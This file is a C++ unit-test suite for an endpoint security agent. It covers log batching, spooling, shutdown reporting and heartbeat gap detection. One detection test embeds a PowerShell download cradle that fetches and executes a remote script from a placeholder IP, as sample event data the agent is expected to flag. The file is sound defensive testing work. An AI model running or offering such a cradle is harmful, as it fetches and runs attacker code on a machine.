@@ -1,0 +1,434 @@
+#include "internal/agent/agent.h"
+
+#include <gtest/gtest.h>
+
+#include <nlohmann/json.hpp>
+
+#include "internal/base/timefmt.h"
+#include "internal/collector/winevent.h"
+#include "internal/detlog/detlog.h"
+#include "internal/platform/fake/eventlog.h"
+#include "internal/platform/fake/fake_service.h"
+#include "internal/testing/gateway_harness.h"
+#include "internal/testing/testing.h"
+#include "internal/yaralog/yaralog.h"
+
+namespace corvane::agent {
+
+// Reaches the parts of the run that tests drive one step at a time.
+class AgentTestPeer {
+ public:
+  static void cycle(Agent& a, const base::Context& ctx) { a.cycle(ctx); }
+  static void checkPreviousShutdown(Agent& a) { a.checkPreviousShutdown(); }
+  static void stamp(const Agent& a, model::Log& log) { a.stamp(log); }
+  static spool::Spool* spool(Agent& a) { return a.spool_.get(); }
+  static std::vector<model::Log> pending(Agent& a) {
+    std::lock_guard lock(a.mu_);
+    return a.pending_;
+  }
+};
+
+namespace {
+
+using namespace std::chrono_literals;
+using gatewaysrv::Fault;
+
+model::Log record(int i, std::string severity = "info") {
+  return model::New("agent", "agent_version", "system", std::move(severity),
+                    "registre " + std::to_string(i));
+}
+
+// An installation directory of its own, a gateway on loopback and an agent that collects
+// nothing unless told to.
+class AgentTest : public ::testing::Test {
+ protected:
+  AgentTest() : env_("ProgramFiles", dir_.path().string()) {
+    std::filesystem::create_directories(config::ConfigDir());
+    testing::WriteFile(config::Path(), "{}");
+    for (const collector::Channel& c : collector::Channels()) {
+      event_log_->SetChannel(std::string(c.Path), {});
+    }
+  }
+  ~AgentTest() override {
+    detlog::Global().Close();
+    yaralog::Global().Close();
+  }
+
+  config::Config configFor(const std::string& gateway_address) {
+    auto [cfg, err] = config::Parse(R"({
+        "tls_ca_cert": "insecure",
+        "grpc_max_retries": 1,
+        "grpc_retry_backoff_s": 0.001,
+        "grpc_timeout_s": 5,
+        "public_ip_enabled": false,
+        "gateway_fallback": [{"host": "127.0.0.1", "port": )" +
+                                        gateway_address.substr(gateway_address.rfind(':') + 1) +
+                                        "}]}",
+                                    config::Path());
+    EXPECT_TRUE(err.ok()) << err.Message();
+    return cfg;
+  }
+
+  std::unique_ptr<Agent> build(const config::Config& cfg, Environment env = {}) {
+    env.collector_sources = collector::Sources{.EventLog = event_log_};
+    env.service_manager = scm_.Connector();  // never the machine's own
+    auto a = Agent::New(logs_.logger(), "host_test", cfg, std::move(env));
+    EXPECT_TRUE(a.ok()) << a.error().Message();
+    return a.ok() ? std::move(*a) : nullptr;
+  }
+
+  std::vector<std::string> spoolFiles() const {
+    std::vector<std::string> out;
+    if (!std::filesystem::exists(config::SpoolDir())) {
+      return out;
+    }
+    for (const auto& e : std::filesystem::directory_iterator(config::SpoolDir())) {
+      if (e.path().extension() == ".jsonl") {
+        out.push_back(e.path().filename().string());
+      }
+    }
+    std::sort(out.begin(), out.end());
+    return out;
+  }
+
+  testing::TempDir dir_;
+  testing::ScopedEnv env_;
+  testing::LogCapture logs_;
+  std::shared_ptr<platform::fake::EventLog> event_log_ = std::make_shared<platform::fake::EventLog>();
+  platform::fake::FakeServiceManager scm_;
+};
+
+TEST_F(AgentTest, ConstructionWritesMachineLinesAndStableIdentity) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  EXPECT_TRUE(a->agentID().starts_with("CRV-")) << a->agentID();
+  EXPECT_EQ(a->stats().AgentID, a->agentID());
+  EXPECT_EQ(a->stats().Gateway, "descobrint...");
+  std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
+  EXPECT_NE(det.find("MAQUINA    host=" + a->hostname() + " agent_id=" + a->agentID() +
+                     " versio=v2.28.0 (Dusk Finch)"),
+            std::string::npos)
+      << det;
+  std::string yara = testing::ReadFile(config::LogDir() / "YARA_host_test.txt");
+  EXPECT_NE(yara.find("MOTOR      motor=local regles_dir=" + config::RulesDir().string()),
+            std::string::npos)
+      << yara;
+  EXPECT_EQ(logs_.Count({"msg=\"agent_id migrat al format estable\"", "nou=" + a->agentID()}), 1u);
+  EXPECT_TRUE(std::filesystem::exists(config::LocalKeyPath()));
+}
+
+TEST_F(AgentTest, BatchIsSentInChunksOf500) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  for (int i = 0; i < 1234; i++) {
+    a->enqueue(record(i));
+  }
+  AgentTestPeer::cycle(*a, {});
+  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 3);
+  auto entries = gw.Entries();
+  ASSERT_EQ(entries.size(), 1234u);
+  EXPECT_EQ(entries.front().Entry.message(), "registre 0");
+  EXPECT_EQ(entries.back().Entry.message(), "registre 1233");
+  EXPECT_EQ(entries[500].Entry.event_total(), 500);
+  EXPECT_EQ(entries[1233].Entry.event_total(), 234);
+  Stats s = a->stats();
+  EXPECT_EQ(s.LogsSent, 1234);
+  EXPECT_EQ(s.BatchesOK, 1);
+  EXPECT_EQ(s.BatchesErr, 0);
+  EXPECT_EQ(s.Gateway, gw.Address());
+  EXPECT_FALSE(s.LastBatch.empty());
+  EXPECT_EQ(logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "mida_tros=500", "enviats=1234"}),
+            1u);
+  EXPECT_EQ(a->pendingCount(), 0u);
+}
+
+TEST_F(AgentTest, FailedChunkSendsTheRestToTheSpool) {
+  testing::TestGateway gw;
+  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
+                Fault{.Method = std::string(gatewaysrv::kSendLogs),
+                      .Code = grpc::StatusCode::UNAUTHENTICATED,
+                      .Count = 1}});
+  auto a = build(configFor(gw.Address()));
+  for (int i = 0; i < 1234; i++) {
+    a->enqueue(record(i));
+  }
+  AgentTestPeer::cycle(*a, {});
+  EXPECT_EQ(gw.Calls(gatewaysrv::kSendLogs), 2) << "the third chunk is never tried";
+  EXPECT_EQ(gw.Entries().size(), 500u);
+  Stats s = a->stats();
+  EXPECT_EQ(s.LogsSent, 500);
+  EXPECT_EQ(s.BatchesOK, 0);
+  EXPECT_EQ(s.BatchesErr, 1);
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"pendents desats a la cua persistent\"", "logs=734"}), 1u);
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"enviament parcial: s'atura el lot\"", "enviats=500",
+                         "pendents_al_lot=734"}),
+            1u)
+      << logs_.All();
+  EXPECT_EQ(logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "enviats=500"}), 1u);
+
+  auto batches = AgentTestPeer::spool(*a)->Load(10);
+  size_t spooled = 0;
+  for (const auto& b : batches) {
+    spooled += b.Logs.size();
+  }
+  EXPECT_EQ(spooled, 734u);
+  EXPECT_EQ(batches.front().Logs.front().Message, "registre 500");
+}
+
+TEST_F(AgentTest, CycleWithNothingToSendStillDrainsTheSpool) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  std::vector<model::Log> waiting;
+  for (int i = 0; i < 7; i++) {
+    waiting.push_back(record(i));
+    AgentTestPeer::stamp(*a, waiting.back());
+  }
+  ASSERT_TRUE(AgentTestPeer::spool(*a)->Save(waiting).ok());
+  AgentTestPeer::cycle(*a, {});
+  EXPECT_EQ(gw.Entries().size(), 7u);
+  EXPECT_TRUE(spoolFiles().empty());
+  Stats s = a->stats();
+  EXPECT_EQ(s.LogsSent, 7);
+  EXPECT_EQ(s.BatchesOK + s.BatchesErr, 0) << "drained batches count as neither";
+  EXPECT_EQ(logs_.Count({"msg=\"recuperant logs de la cua persistent\"", "tandes=1"}), 1u);
+  EXPECT_EQ(logs_.Count({"msg=\"tanda recuperada i enviada\"", "logs=7"}), 1u);
+}
+
+TEST_F(AgentTest, DrainStopsAtTheFirstFailure) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  for (int i = 0; i < 3; i++) {
+    model::Log r = record(i);
+    AgentTestPeer::stamp(*a, r);
+    ASSERT_TRUE(AgentTestPeer::spool(*a)->Save(std::vector<model::Log>{r}).ok());
+  }
+  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
+                Fault{.Method = std::string(gatewaysrv::kSendLogs),
+                      .Code = grpc::StatusCode::UNAVAILABLE}});
+  AgentTestPeer::cycle(*a, {});
+  EXPECT_EQ(gw.Entries().size(), 1u);
+  EXPECT_EQ(spoolFiles().size(), 2u);
+  EXPECT_EQ(logs_.Count({"msg=\"la recuperació s'atura: el Gateway segueix inaccessible\"",
+                         "pendents_al_disc=3"}),
+            1u);
+}
+
+TEST_F(AgentTest, StampFillsOnlyWhatIsMissing) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  model::Log empty;
+  AgentTestPeer::stamp(*a, empty);
+  EXPECT_EQ(empty.AgentID, a->agentID());
+  EXPECT_EQ(empty.HostName, a->hostname());
+  EXPECT_EQ(empty.OS, "Windows");
+  EXPECT_FALSE(base::IsZero(empty.Timestamp));
+
+  model::Log set = record(1);
+  set.AgentID = "CRV-other";
+  set.HostName = "PC01";
+  set.OS = "Windows 11";
+  set.Timestamp = base::Time(std::chrono::seconds(1700000000));
+  model::Log copy = set;
+  AgentTestPeer::stamp(*a, set);
+  EXPECT_EQ(set.AgentID, copy.AgentID);
+  EXPECT_EQ(set.HostName, copy.HostName);
+  EXPECT_EQ(set.OS, copy.OS);
+  EXPECT_EQ(set.Timestamp, copy.Timestamp);
+}
+
+TEST_F(AgentTest, EnqueuedDetectionsBecomeAlerts) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  model::Log hit = record(1, "critical");
+  hit.IOA = "ransomware";
+  a->enqueue(hit);
+  a->enqueue(record(2, "critical"));
+  auto alerts = a->alerts();
+  ASSERT_EQ(alerts.size(), 1u);
+  EXPECT_EQ(alerts[0].IOA, "ransomware");
+  EXPECT_EQ(a->pendingCount(), 2u);
+}
+
+TEST_F(AgentTest, CriticalUsbEventIsSentAtOnceOrQueued) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  a->onUSBEvent(record(1, "critical"));
+  EXPECT_EQ(gw.Entries().size(), 1u);
+  EXPECT_EQ(a->pendingCount(), 0u);
+
+  a->onUSBEvent(record(2, "info"));
+  EXPECT_EQ(gw.Entries().size(), 1u);
+  EXPECT_EQ(a->pendingCount(), 1u);
+
+  gw.Stop();
+  a->onUSBEvent(record(3, "critical"));
+  EXPECT_EQ(a->pendingCount(), 2u) << "the gateway is down: it leaves with the next cycle";
+}
+
+TEST_F(AgentTest, CollectedRecordsAreAnalysedStampedAndSent) {
+  testing::TestGateway gw;
+  auto a = build(configFor(gw.Address()));
+  // A PowerShell download cradle, written as the event log renders it, a second ago.
+  auto now = base::FormatRFC3339Nano(base::Now() - 1s);
+  std::string xml =
+      "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System>"
+      "<Provider Name='Microsoft-Windows-PowerShell'/><EventID>4104</EventID><Level>5</Level>"
+      "<TimeCreated SystemTime='" + now + "'/><EventRecordID>41</EventRecordID>"
+      "<Channel>Microsoft-Windows-PowerShell/Operational</Channel><Computer>PC01</Computer>"
+      "</System><EventData><Data Name='ScriptBlockText'>IEX (New-Object Net.WebClient)"
+      ".DownloadString('http://203.0.113.5/a.ps1')</Data></EventData></Event>";
+  event_log_->AddNewest("Microsoft-Windows-PowerShell/Operational", {{xml}});
+  AgentTestPeer::cycle(*a, {});
+  auto entries = gw.Entries();
+  ASSERT_EQ(entries.size(), 1u) << logs_.All();
+  EXPECT_EQ(entries[0].Entry.source(), "EventLog:Microsoft-Windows-PowerShell/Operational");
+  EXPECT_EQ(entries[0].Entry.agent_id(), a->agentID());
+  EXPECT_EQ(entries[0].Entry.os(), "Windows");
+  EXPECT_EQ(entries[0].Entry.ioa(), "powershell_abuse");
+  EXPECT_EQ(a->alerts().size(), 1u);
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=DETECCIÓ", "ioa=powershell_abuse"}), 1u);
+}
+
+TEST_F(AgentTest, ShutdownWithTheGatewayDownIsSpooledOnceAndDeliveredLater) {
+  config::Config cfg;
+  {
+    testing::TestGateway gone;
+    cfg = configFor(gone.Address());
+  }  // nothing listens on that port any more
+  std::vector<int> exits;
+  {
+    auto a = build(cfg, Environment{.exit = [&](int code) { exits.push_back(code); }});
+    a->requestShutdown();
+  }
+  EXPECT_EQ(exits, std::vector<int>{0}) << "no service to stop: the process ends with 0";
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"aturada completa de Corvane demanada per l'usuari\""}),
+            1u);
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=APAGADA",
+                         "motiu=\"aturada demanada des de la safata o l'API local\""}),
+            1u);
+  EXPECT_EQ(logs_.Count({"msg=\"l'esdeveniment d'apagada no s'ha pogut enviar; desat al spool\""}),
+            1u);
+  EXPECT_EQ(logs_.Count({"msg=\"no s'ha pogut aturar via el SCM; sortint amb codi 0\""}), 1u);
+  std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
+  EXPECT_NE(det.find("APAGADA    Corvane s'atura: aturada demanada des de la safata o l'API local"),
+            std::string::npos)
+      << det;
+  ASSERT_EQ(spoolFiles().size(), 1u);
+
+  // The gateway is back: the next start delivers the record exactly once.
+  testing::TestGateway gw;
+  auto again = build(configFor(gw.Address()));
+  AgentTestPeer::cycle(*again, {});
+  auto entries = gw.Entries();
+  ASSERT_EQ(entries.size(), 1u);
+  EXPECT_EQ(entries[0].Entry.event_type(), "agent_shutdown");
+  EXPECT_EQ(entries[0].Entry.ioa(), "agent_shutdown");
+  auto raw = nlohmann::json::parse(entries[0].Entry.raw_data_json());
+  EXPECT_EQ(raw["reason"], "aturada demanada des de la safata o l'API local");
+  EXPECT_EQ(raw["pid"], ::getpid());
+  EXPECT_TRUE(spoolFiles().empty());
+}
+
+TEST_F(AgentTest, ShutdownStopsTheServiceWhenThereIsOne) {
+  testing::TestGateway gw;
+  platform::fake::FakeServiceManager::Service svc;
+  svc.state = platform::ServiceState::kRunning;
+  scm_.Put("Corvane", svc);
+  std::vector<int> exits;
+  auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) { exits.push_back(c); }});
+  a->requestShutdown();
+  EXPECT_TRUE(exits.empty()) << "the service stop ends the agent";
+  EXPECT_EQ(scm_.Get("Corvane")->state, platform::ServiceState::kStopped);
+  ASSERT_EQ(gw.Entries().size(), 1u) << "the report went straight to the gateway";
+  EXPECT_TRUE(spoolFiles().empty());
+}
+
+TEST_F(AgentTest, RestartRequestEndsWithExitCodeOne) {
+  testing::TestGateway gw;
+  std::vector<int> exits;
+  auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) { exits.push_back(c); }});
+  a->requestRestart();
+  EXPECT_EQ(exits, std::vector<int>{1});
+  EXPECT_EQ(logs_.Count({"level=INFO", "msg=\"l'agent es reinicia per aplicar la configuració nova\""}),
+            1u);
+}
+
+// Downtime found at start, with the heartbeat written by hand and the clock fixed.
+class GapTest : public AgentTest {
+ protected:
+  GapTest() : clock_(base::Time(std::chrono::seconds(1767225600))) {}  // 2026-01-01T00:00:00Z
+
+  std::unique_ptr<Agent> start(std::optional<std::string> heartbeat) {
+    if (heartbeat) {
+      testing::WriteFile(config::ConfigDir() / "heartbeat", *heartbeat);
+    }
+    auto a = build(configFor("127.0.0.1:9"), Environment{.clock = &clock_});
+    AgentTestPeer::checkPreviousShutdown(*a);
+    return a;
+  }
+  std::string secondsAgo(std::chrono::seconds s) {
+    return std::to_string((clock_.Now() - s).time_since_epoch().count() / 1000000000);
+  }
+  std::string heartbeat() { return testing::ReadFile(config::ConfigDir() / "heartbeat"); }
+
+  testing::FakeClock clock_;
+};
+
+TEST_F(GapTest, GapsOfFiveMinutesOrMoreAreReported) {
+  struct Case {
+    std::chrono::seconds age;
+    const char* durada;  // empty: no gap
+    int64_t seconds;
+  };
+  const Case cases[] = {
+      {4min + 59s, "", 0},
+      {5min, "5m0s", 300},
+      {1h + 7min + 42s, "1h7m0s", 4062},
+  };
+  for (const Case& c : cases) {
+    logs_.Clear();
+    auto a = start(secondsAgo(c.age));
+    EXPECT_EQ(heartbeat(), secondsAgo(0s)) << "a fresh heartbeat is written either way";
+    if (std::string(c.durada).empty()) {
+      EXPECT_EQ(a->pendingCount(), 0u);
+      EXPECT_EQ(logs_.Count({"buit d'activitat"}), 0u);
+      continue;
+    }
+    ASSERT_EQ(a->pendingCount(), 1u) << c.durada;
+    EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"buit d'activitat detectat\"",
+                           std::string("durada=") + c.durada}),
+              1u)
+        << logs_.All();
+    std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
+    EXPECT_NE(det.find(std::string("BUIT       Corvane ha estat aturat ") + c.durada +
+                       " sense registrar-ho (última activitat: "),
+              std::string::npos)
+        << det;
+    model::Log gap = AgentTestPeer::pending(*a).at(0);
+    EXPECT_EQ(gap.EventType, "agent_gap");
+    EXPECT_EQ(gap.Severity, "high");
+    EXPECT_EQ(gap.IOA, "agent_gap");
+    EXPECT_EQ(gap.IOASeverity, "high");
+    EXPECT_EQ(gap.AgentID, a->agentID());
+    EXPECT_EQ((*gap.RawData)["gap_seconds"], c.seconds);
+    EXPECT_EQ((*gap.RawData)["last_heartbeat"], base::FormatRFC3339Nano(clock_.Now() - c.age));
+    EXPECT_EQ((*gap.RawData)["version"], "2.28.0");
+    EXPECT_NE(gap.Message.find(std::string("aturat ") + c.durada + " sense"), std::string::npos);
+  }
+}
+
+TEST_F(GapTest, MissingOrBadHeartbeatMeansNoGap) {
+  const std::optional<std::string> cases[] = {
+      std::nullopt, std::string(""), std::string("abc"), std::string("0"), std::string("-60"),
+      std::string("12x"), secondsAgo(-3600s) /* in the future */};
+  for (const auto& c : cases) {
+    logs_.Clear();
+    std::filesystem::remove(config::ConfigDir() / "heartbeat");
+    auto a = start(c);
+    EXPECT_EQ(a->pendingCount(), 0u) << c.value_or("(none)");
+    EXPECT_EQ(heartbeat(), secondsAgo(0s)) << "overwritten: " << c.value_or("(none)");
+  }
+}
+
+}  // namespace
+}  // namespace corvane::agent
